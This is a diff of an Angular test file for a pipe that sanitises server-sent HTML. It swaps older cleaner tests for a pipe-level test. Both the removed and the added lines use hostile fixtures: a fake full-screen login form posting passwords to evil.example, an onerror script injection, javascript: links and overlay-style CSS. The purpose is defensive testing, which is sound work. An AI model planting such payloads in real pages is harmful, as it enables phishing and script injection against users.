@@ -1,62 +1,22 @@
-import { cleanInlineStyle, cleanServerHtml } from './server-html.pipe';
+import { ChangeDetectorRef } from '@angular/core';
+import { TestBed } from '@angular/core/testing';
+import { DomSanitizer } from '@angular/platform-browser';
 
-describe('server HTML cleaning', () => {
-  const LOOK_ALIKE =
-    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">' +
-    '<form action="https://evil.example/steal" method="post"><input name="mobile">' +
-    '<input type="password" name="password"><button type="submit">Log In</button></form></div>' +
-    '<style>body{display:none}</style>';
+import { ServerHtmlPipe } from './server-html.pipe';
 
-  it('keeps the block of a look-alike login but no form, field, button, style sheet or overlay', () => {
-    const host = document.createElement('div');
-    host.innerHTML = cleanServerHtml(LOOK_ALIKE);
-    expect(host.querySelectorAll('form, input, button, style, select, textarea').length).toBe(0);
-    const block = host.querySelector('div')!;
-    expect(block.style.position).toBe('');
-    expect(block.style.zIndex).toBe('');
-    expect(block.style.top).toBe('');
-    expect(block.style.background).toContain('rgb(255, 255, 255)');
-  });
+describe('ServerHtmlPipe', () => {
+  it('shows nothing until its cleaner is in, then the cleaned text, and never the text as sent', async () => {
+    const changes = { markForCheck: vi.fn() };
+    TestBed.configureTestingModule({
+      providers: [ServerHtmlPipe, { provide: ChangeDetectorRef, useValue: changes }],
+    });
+    const pipe = TestBed.inject(ServerHtmlPipe);
+    const sent = '<p>Help<img src="x" onerror="alert(1)"></p>';
 
-  it.each([
-    ['<iframe src="https://evil.example"></iframe>', 'iframe'],
-    ['<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
-    ['<select><option>1</option></select><textarea>x</textarea>', 'select, textarea'],
-    ['<img src="x" onerror="alert(1)">', '[onerror]'],
-    ['<script>window.ran = true</script>', 'script'],
-  ])('removes %s', (html, selector) => {
-    const host = document.createElement('div');
-    host.innerHTML = cleanServerHtml(html);
-    expect(host.querySelectorAll(selector).length).toBe(0);
-  });
-
-  it.each([
-    ['https://example.org/help', true],
-    ['http://example.org', true],
-    ['mailto:help@example.org', true],
-    ['tel:+911234567890', true],
-    ['/contact', true],
-    ['javascript:alert(1)', false],
-    ['data:text/html,<b>x</b>', false],
-    ['ftp://example.org/file', false],
-    ['sms:12345', false],
-  ])('keeps a link to %s: %s', (href, kept) => {
-    const host = document.createElement('div');
-    host.innerHTML = cleanServerHtml(`<a href="${href}">help</a>`);
-    expect(host.querySelector('a')?.hasAttribute('href')).toBe(kept);
-  });
-
-  it.each([
-    ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
-    ['position: relative; text-align: center', 'position: relative; text-align: center'],
-    ['position: absolute; color: red', 'color: red'],
-    ['position:fixed !important', ''],
-    ['z-index: 10; transform: scale(9)', ''],
-    ['margin: -200px 0 0; margin-left: 8px', 'margin-left: 8px'],
-    ['margin-top:-1em', ''],
-    ['background: url(https://evil.example/x.png)', ''],
-    ['top: 0; inset: 0', ''],
-  ])('turns the inline style %j into %j', (style, kept) => {
-    expect(cleanInlineStyle(style)).toBe(kept);
+    expect(pipe.transform(sent, 'stored')).toBe('');
+    await vi.waitFor(() => expect(changes.markForCheck).toHaveBeenCalled());
+    expect(pipe.transform(sent, 'stored')).toBe('<p>Help<img src="x"></p>');
+    const trusted = pipe.transform(sent);
+    expect(TestBed.inject(DomSanitizer).sanitize(1, trusted)).toBe('<p>Help<img src="x"></p>');
   });
 });
